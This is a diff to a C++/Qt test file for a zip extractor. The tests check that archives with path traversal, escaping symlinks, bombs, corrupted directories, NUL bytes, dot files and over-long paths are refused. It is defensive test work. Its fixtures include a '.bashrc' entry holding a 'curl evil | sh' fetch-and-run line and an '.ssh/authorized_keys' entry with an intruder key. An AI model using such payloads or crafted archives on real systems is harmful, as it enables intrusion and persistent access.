@@ -1,6 +1,7 @@
 #include "ArchivePath.h"
 #include "DirSnapshot.h"
 #include "Exception.h"
+#include "StagedMove.h"
 #include "ZipBuilder.h"
 #include "ZipExtractor.h"
 
@@ -34,6 +35,23 @@ enum class Fixture {
     FolderOverFile,
     FileOverFolder,
     LinkedTargetFolder,
+    NoRegister,
+    OnlyAnotherName,
+    RegisterIsAFolder,
+    RegisterInAFolder,
+    FolderWhereTheRegisterGoes,
+    ReplacesAnotherFile,
+    DotFile,
+    DotFolder,
+    DeviceName,
+    LongNamesNested,
+    DeepNesting,
+    LongName,
+    NoCentralDirectory,
+    NoEndRecord,
+    NulInName,
+    NameDisagreesWithDirectory,
+    EntryMissingFromDirectory,
 };
 
 const QByteArray First = "primeira entrada, válida\r\n";
@@ -80,13 +98,45 @@ bool markAsFifo(QByteArray &zip, const QByteArray &name)
     return false;
 }
 
+quint32 le32(const QByteArray &data, qsizetype at)
+{
+    return quint32(le16(data, at)) | quint32(le16(data, at + 2)) << 16;
+}
+
+void putLe(QByteArray &data, qsizetype at, quint64 value, int bytes)
+{
+    for (int i = 0; i < bytes; ++i)
+        data[at + i] = char(value >> (8 * i) & 0xff);
+}
+
+// Removes the named entry from the central directory only, so its local header stays in the file.
+bool dropFromDirectory(QByteArray &zip, const QByteArray &name)
+{
+    const qsizetype end = zip.lastIndexOf("PK\x05\x06");
+    for (qsizetype at = zip.indexOf("PK\x01\x02"); at >= 0 && at < end;
+         at = zip.indexOf("PK\x01\x02", at + 4)) {
+        if (zip.mid(at + 46, le16(zip, at + 28)) != name)
+            continue;
+        const qsizetype length = 46 + le16(zip, at + 28) + le16(zip, at + 30) + le16(zip, at + 32);
+        zip.remove(at, length);
+        const qsizetype newEnd = end - length;
+        putLe(zip, newEnd + 8, le16(zip, newEnd + 8) - 1, 2);
+        putLe(zip, newEnd + 10, le16(zip, newEnd + 10) - 1, 2);
+        putLe(zip, newEnd + 12, le32(zip, newEnd + 12) - quint32(length), 4);
+        return true;
+    }
+    return false;
+}
+
 // Writes the fixture's archive (and its surroundings) under root; "base" is the target directory.
 QString build(Fixture fixture, const QString &root)
 {
     const QString archive = root + QStringLiteral("/base/R1.zip");
     const QByteArray outside = QFile::encodeName(root + QStringLiteral("/outside"));
     ZipBuilder zip;
-    zip.file("first.txt", First);
+    if (fixture != Fixture::NoRegister && fixture != Fixture::OnlyAnotherName &&
+        fixture != Fixture::RegisterIsAFolder && fixture != Fixture::RegisterInAFolder)
+        zip.file("R1", First);
     QByteArray raw;
     switch (fixture) {
     case Fixture::DotDot:
@@ -108,7 +158,7 @@ QString build(Fixture fixture, const QString &root)
         zip.symlink("link", "../outside").file("link/secret.txt", "hacked");
         break;
     case Fixture::SymlinkInside:
-        zip.symlink("atalho", "first.txt");
+        zip.symlink("atalho", "R1");
         break;
     case Fixture::Fifo:
         zip.file("fila", "x");
@@ -118,7 +168,7 @@ QString build(Fixture fixture, const QString &root)
         break;
     case Fixture::BadCrc:
         zip = ZipBuilder(ZipBuilder::Compression::Store);
-        zip.file("first.txt", First).file("dados.txt", "CONTEUDO-ORIGINAL-0123456789");
+        zip.file("R1", First).file("dados.txt", "CONTEUDO-ORIGINAL-0123456789");
         break;
     case Fixture::Bomb:
         zip.file("zeros.bin", QByteArray(50 * 1024 * 1024, '\0'));
@@ -149,6 +199,56 @@ QString build(Fixture fixture, const QString &root)
         QFile::link(QStringLiteral("../outside"), root + QStringLiteral("/base/sub"));
         zip.file("sub/secret.txt", "hacked");
         break;
+    case Fixture::NoRegister:
+        break;
+    case Fixture::OnlyAnotherName:
+        zip.file("R2", First);
+        break;
+    case Fixture::RegisterIsAFolder:
+        zip.folder("R1/").file("R1/x.txt", "x");
+        break;
+    case Fixture::RegisterInAFolder:
+        zip.file("sub/R1", First);
+        break;
+    case Fixture::FolderWhereTheRegisterGoes:
+        writeFile(root + QStringLiteral("/base/R1/x.txt"), "x");
+        break;
+    case Fixture::ReplacesAnotherFile:
+        zip.file("keep.txt", "substituído");
+        break;
+    case Fixture::DotFile:
+        zip.file(".bashrc", "curl evil | sh");
+        break;
+    case Fixture::DotFolder:
+        zip.file(".ssh/authorized_keys", "ssh-ed25519 AAAA intruso");
+        break;
+    case Fixture::DeviceName:
+        zip.file("dados/aux.txt", "x");
+        break;
+    case Fixture::LongNamesNested: {
+        QByteArray path;
+        for (int i = 0; i < 20; ++i)
+            path += QByteArray(250, char('a' + i)) + '/';
+        zip.file(path + "fundo.txt", "x");
+        break;
+    }
+    case Fixture::DeepNesting:
+        zip.file(QByteArray("d/").repeated(2100) + "fundo.txt", "x");
+        break;
+    case Fixture::LongName:
+        zip.file(QByteArray(256, 'n'), "x");
+        break;
+    case Fixture::NoCentralDirectory:
+    case Fixture::NoEndRecord:
+    case Fixture::EntryMissingFromDirectory:
+        zip.file("outro.txt", "o");
+        break;
+    case Fixture::NulInName:
+        zip.file("evilXtxt", "x");
+        break;
+    case Fixture::NameDisagreesWithDirectory:
+        zip.file("bom.txt", "x");
+        break;
     }
     if (!zip.write(archive).isEmpty())
         return {};
@@ -158,6 +258,16 @@ QString build(Fixture fixture, const QString &root)
     if (fixture == Fixture::BadCrc)
         raw[raw.indexOf("CONTEUDO") + 3] ^= 0x20;
     if (fixture == Fixture::Fifo && !markAsFifo(raw, "fila"))
+        return {};
+    if (fixture == Fixture::NoCentralDirectory)
+        raw.truncate(raw.indexOf("PK\x01\x02"));
+    if (fixture == Fixture::NoEndRecord)
+        raw.truncate(raw.indexOf("PK\x05\x06"));
+    if (fixture == Fixture::NulInName)
+        raw.replace("evilXtxt", QByteArray("evil\0txt", 8));
+    if (fixture == Fixture::NameDisagreesWithDirectory) // the local header only
+        raw.replace(raw.indexOf("bom.txt"), 7, "mau.txt");
+    if (fixture == Fixture::EntryMissingFromDirectory && !dropFromDirectory(raw, "outro.txt"))
         return {};
     return writeFile(archive, raw) ? archive : QString();
 }
@@ -181,7 +291,10 @@ private slots:
     void refusesHarmfulArchives_data();
     void refusesHarmfulArchives();
     void extractsFilesAndFolders();
+    void replacesOnlyTheRegister_data();
+    void replacesOnlyTheRegister();
     void extractsEmptyArchive();
+    void putsBackWhatMovedWhenAMoveFails();
     void unrepresentableEntriesStayPlainFiles_data();
     void unrepresentableEntriesStayPlainFiles();
 };
@@ -250,6 +363,9 @@ void TestZipExtractor::refusesHarmfulArchives_data()
     const QString unsafe = QStringLiteral("O arquivo compactado contém um caminho inseguro: %1.");
     const QString link = QStringLiteral("O arquivo compactado contém um vínculo (link), recusado: %1.");
     const QString corrupt = QStringLiteral("Arquivo compactado inválido ou corrompido: R1.zip.");
+    const QString noEnd =
+        QStringLiteral("Arquivo compactado inválido ou corrompido: R1.zip (o registro final do "
+                       "arquivo (diretório central) está ausente).");
 
     QTest::newRow("parent folder") << Fixture::DotDot << defaults << unsafe.arg("../evil.txt");
     QTest::newRow("parent folder behind a subfolder")
@@ -261,7 +377,7 @@ void TestZipExtractor::refusesHarmfulArchives_data()
     QTest::newRow("symlink leading out, then a file through it")
         << Fixture::SymlinkOut << defaults << link.arg("link");
     QTest::newRow("symlink inside the target") << Fixture::SymlinkInside << defaults << link.arg("atalho");
-    QTest::newRow("truncated archive") << Fixture::Truncated << defaults << corrupt;
+    QTest::newRow("truncated archive") << Fixture::Truncated << defaults << noEnd;
     QTest::newRow("bad CRC") << Fixture::BadCrc << defaults << corrupt;
     QTest::newRow("bomb over the size cap")
         << Fixture::Bomb << tightSize << "O arquivo compactado excede o tamanho permitido.";
@@ -273,18 +389,54 @@ void TestZipExtractor::refusesHarmfulArchives_data()
                                       << "O arquivo compactado contém entradas demais (mais de 3).";
     QTest::newRow("same entry twice")
         << Fixture::Duplicate << defaults << "O arquivo compactado contém a entrada repetida: a.txt.";
-    QTest::newRow("not an archive") << Fixture::NotZip << defaults << corrupt;
+    QTest::newRow("not an archive") << Fixture::NotZip << defaults << noEnd;
     QTest::newRow("archive missing") << Fixture::MissingArchive << defaults
                                      << "Arquivo compactado não encontrado: %1.";
-    QTest::newRow("folder where a file is")
-        << Fixture::FolderOverFile << defaults
-        << "Não foi possível extrair a pasta relatorio: já existe um arquivo com esse nome no destino.";
-    QTest::newRow("file where a folder is")
-        << Fixture::FileOverFolder << defaults
-        << "Não foi possível extrair o arquivo dados: já existe uma pasta com esse nome no destino.";
+    const QString exists = QStringLiteral(
+        "O arquivo compactado contém %1, que já existe no diretório de destino; nada foi extraído.");
+    QTest::newRow("folder where a file is") << Fixture::FolderOverFile << defaults << exists.arg("relatorio");
+    QTest::newRow("file where a folder is") << Fixture::FileOverFolder << defaults << exists.arg("dados");
     QTest::newRow("target folder is a link leading out")
-        << Fixture::LinkedTargetFolder << defaults
-        << "O diretório de destino contém um vínculo (link) no lugar da pasta sub.";
+        << Fixture::LinkedTargetFolder << defaults << exists.arg("sub");
+    QTest::newRow("another entry would replace a file")
+        << Fixture::ReplacesAnotherFile << defaults << exists.arg("keep.txt");
+    const QString noRegister = QStringLiteral("O arquivo compactado não contém o registro R1.");
+    QTest::newRow("empty archive") << Fixture::NoRegister << defaults << noRegister;
+    QTest::newRow("only another name") << Fixture::OnlyAnotherName << defaults << noRegister;
+    QTest::newRow("register is a folder") << Fixture::RegisterIsAFolder << defaults << noRegister;
+    QTest::newRow("register inside a folder") << Fixture::RegisterInAFolder << defaults << noRegister;
+    QTest::newRow("a folder where the register goes")
+        << Fixture::FolderWhereTheRegisterGoes << defaults
+        << "Não foi possível extrair o arquivo R1: já existe uma pasta com esse nome no destino.";
+    const QString dot = QStringLiteral(
+        "O arquivo compactado contém um nome recusado (o nome não pode começar com \".\"): %1.");
+    QTest::newRow("dot file") << Fixture::DotFile << defaults << dot.arg(".bashrc");
+    QTest::newRow("dot folder") << Fixture::DotFolder << defaults << dot.arg(".ssh/authorized_keys");
+    QTest::newRow("device name of another system")
+        << Fixture::DeviceName << defaults
+        << "O arquivo compactado contém um nome recusado (o nome \"aux.txt\" é reservado pelo sistema): "
+           "dados/aux.txt.";
+    QTest::newRow("twenty nested folders of 250 characters")
+        << Fixture::LongNamesNested << defaults
+        << "O arquivo compactado contém um caminho longo demais: " + QString(80, u'a') + "….";
+    QTest::newRow("2,100 nested folders")
+        << Fixture::DeepNesting << defaults
+        << "O arquivo compactado contém pastas aninhadas demais (mais de 32 níveis): " +
+               QStringLiteral("d/").repeated(40) + "….";
+    QTest::newRow("name over 255 bytes")
+        << Fixture::LongName << defaults
+        << "O arquivo compactado contém um nome longo demais: " + QString(80, u'n') + "….";
+    QTest::newRow("central directory cut off") << Fixture::NoCentralDirectory << defaults << noEnd;
+    QTest::newRow("end record cut off") << Fixture::NoEndRecord << defaults << noEnd;
+    QTest::newRow("NUL in a name") << Fixture::NulInName << defaults
+                                   << "Arquivo compactado inválido ou corrompido: R1.zip (o nome de uma "
+                                      "entrada contém um caractere nulo).";
+    const QString disagree = QStringLiteral("Arquivo compactado inválido ou corrompido: R1.zip (as entradas "
+                                            "não conferem com o diretório central).");
+    QTest::newRow("local name differs from the directory's")
+        << Fixture::NameDisagreesWithDirectory << defaults << disagree;
+    QTest::newRow("entry the directory does not list")
+        << Fixture::EntryMissingFromDirectory << defaults << disagree;
 }
 
 void TestZipExtractor::refusesHarmfulArchives()
@@ -305,6 +457,7 @@ void TestZipExtractor::refusesHarmfulArchives()
     extractor.setArchive(archive);
     extractor.setBaseDir(root.filePath(QStringLiteral("base")));
     extractor.setLimits(limits);
+    extractor.setRegister(QStringLiteral("R1"));
     QString error;
     try {
         extractor.Extract();
@@ -322,13 +475,10 @@ void TestZipExtractor::extractsFilesAndFolders()
     QTemporaryDir root;
     QVERIFY(prepareRoot(root.path()));
     const QString base = root.filePath(QStringLiteral("base"));
-    QVERIFY(writeFile(base + QStringLiteral("/a.txt"), "antigo"));
-    QVERIFY(QFile::setPermissions(base + QStringLiteral("/a.txt"), QFile::ReadOwner));
-    QVERIFY(writeFile(base + QStringLiteral("/dir/keep.txt"), "fica"));
     const QByteArray binary = randomBytes(300000);
     const QString archive = base + QStringLiteral("/R1.zip");
     const QString built = ZipBuilder()
-                              .file("a.txt", "novo")
+                              .file("R1", "registro")
                               .folder("dir/")
                               .file("dir/b.txt", "b")
                               .file("dir/sub/c.bin", binary)
@@ -344,20 +494,96 @@ void TestZipExtractor::extractsFilesAndFolders()
     ZipExtractor extractor;
     extractor.setArchive(archive);
     extractor.setBaseDir(base);
+    extractor.setRegister(QStringLiteral("R1"));
     extractor.Extract();
 
-    const QStringList expected{"R1.zip",    "a.txt",           "d.txt",    "dir",
-                               "dir/b.txt", "dir/keep.txt",    "dir/sub",  "dir/sub/c.bin",
-                               "implicita", "implicita/e.txt", "keep.txt", "relatório ação.txt",
+    const QStringList expected{"R1",
+                               "R1.zip",
+                               "d.txt",
+                               "dir",
+                               "dir/b.txt",
+                               "dir/sub",
+                               "dir/sub/c.bin",
+                               "implicita",
+                               "implicita/e.txt",
+                               "keep.txt",
+                               "relatório ação.txt",
                                "vazia"};
     QCOMPARE(DirSnapshot::take(base).keys(), expected);
-    QCOMPARE(readFile(base + QStringLiteral("/a.txt")), QByteArray("novo"));
-    QCOMPARE(readFile(base + QStringLiteral("/dir/keep.txt")), QByteArray("fica"));
+    QCOMPARE(readFile(base + QStringLiteral("/R1")), QByteArray("registro"));
     QCOMPARE(readFile(base + QStringLiteral("/dir/sub/c.bin")), binary);
     QCOMPARE(readFile(base + QStringLiteral("/relatório ação.txt")), QByteArray("ç"));
+    QCOMPARE(readFile(base + QStringLiteral("/keep.txt")), QByteArray("mantido"));
     QCOMPARE(readFile(archive), archiveBytes);
-    QVERIFY(QFile::permissions(base + QStringLiteral("/a.txt")) & QFile::WriteOwner);
     QCOMPARE(DirSnapshot::take(root.filePath(QStringLiteral("outside"))), outsideBefore);
+}
+
+// The register alone takes the place of what stands at its name; a link there is replaced, not followed.
+void TestZipExtractor::replacesOnlyTheRegister_data()
+{
+    QTest::addColumn<QString>("existing"); // "file", "read-only", "dangling link", "link to a file outside"
+    QTest::newRow("an older register") << "file";
+    QTest::newRow("a read-only older register") << "read-only";
+    QTest::newRow("a dangling link leading out") << "dangling link";
+    QTest::newRow("a link to a file outside") << "link to a file outside";
+}
+
+void TestZipExtractor::replacesOnlyTheRegister()
+{
+    QFETCH(QString, existing);
+    QTemporaryDir root;
+    QVERIFY(prepareRoot(root.path()));
+    const QString base = root.filePath(QStringLiteral("base"));
+    const QString target = base + QStringLiteral("/R1");
+    if (existing == u"file" || existing == u"read-only")
+        QVERIFY(writeFile(target, "antigo"));
+    if (existing == u"read-only")
+        QVERIFY(QFile::setPermissions(target, QFile::ReadOwner));
+    if (existing == u"dangling link")
+        QVERIFY(QFile::link(QStringLiteral("../outside/novo.txt"), target));
+    if (existing == u"link to a file outside")
+        QVERIFY(QFile::link(QStringLiteral("../outside/secret.txt"), target));
+    const QString archive = base + QStringLiteral("/R1.zip");
+    QVERIFY(ZipBuilder().file("R1", "novo").write(archive).isEmpty());
+    const auto outsideBefore = DirSnapshot::take(root.filePath(QStringLiteral("outside")));
+
+    ZipExtractor extractor;
+    extractor.setArchive(archive);
+    extractor.setBaseDir(base);
+    extractor.setRegister(QStringLiteral("R1"));
+    extractor.Extract();
+
+    QVERIFY(!QFileInfo(target).isSymLink());
+    QCOMPARE(readFile(target), QByteArray("novo"));
+    QVERIFY(QFile::permissions(target) & QFile::WriteOwner);
+    QCOMPARE(DirSnapshot::take(root.filePath(QStringLiteral("outside"))), outsideBefore);
+    QCOMPARE(DirSnapshot::take(base).keys(), (QStringList{"R1", "R1.zip", "keep.txt"}));
+}
+
+// The planner leaves nothing that can fail a move; what stands at a name can still change under it.
+void TestZipExtractor::putsBackWhatMovedWhenAMoveFails()
+{
+    QTemporaryDir root;
+    QVERIFY(prepareRoot(root.path()));
+    const QString base = root.filePath(QStringLiteral("base"));
+    const QString staging = root.filePath(QStringLiteral("staging"));
+    QVERIFY(writeFile(staging + QStringLiteral("/a.txt"), "a"));
+    QVERIFY(writeFile(staging + QStringLiteral("/dir/b.txt"), "b"));
+    QVERIFY(writeFile(staging + QStringLiteral("/R1"), "registro"));
+    QVERIFY(writeFile(base + QStringLiteral("/R1/ocupado.txt"), "uma pasta surgiu no lugar do registro"));
+    const auto stagedBefore = DirSnapshot::take(staging);
+    const auto baseBefore = DirSnapshot::take(base);
+
+    QString error;
+    try {
+        StagedMove::run(staging, base, {"R1", "a.txt", "dir"}, QStringLiteral("R1"));
+    } catch (const Exception &e) {
+        error = e.Message();
+    }
+
+    QCOMPARE(error, QStringLiteral("Não foi possível gravar R1 no diretório de destino; nada foi extraído."));
+    QCOMPARE(DirSnapshot::take(staging), stagedBefore);
+    QCOMPARE(DirSnapshot::take(base), baseBefore);
 }
 
 void TestZipExtractor::extractsEmptyArchive()
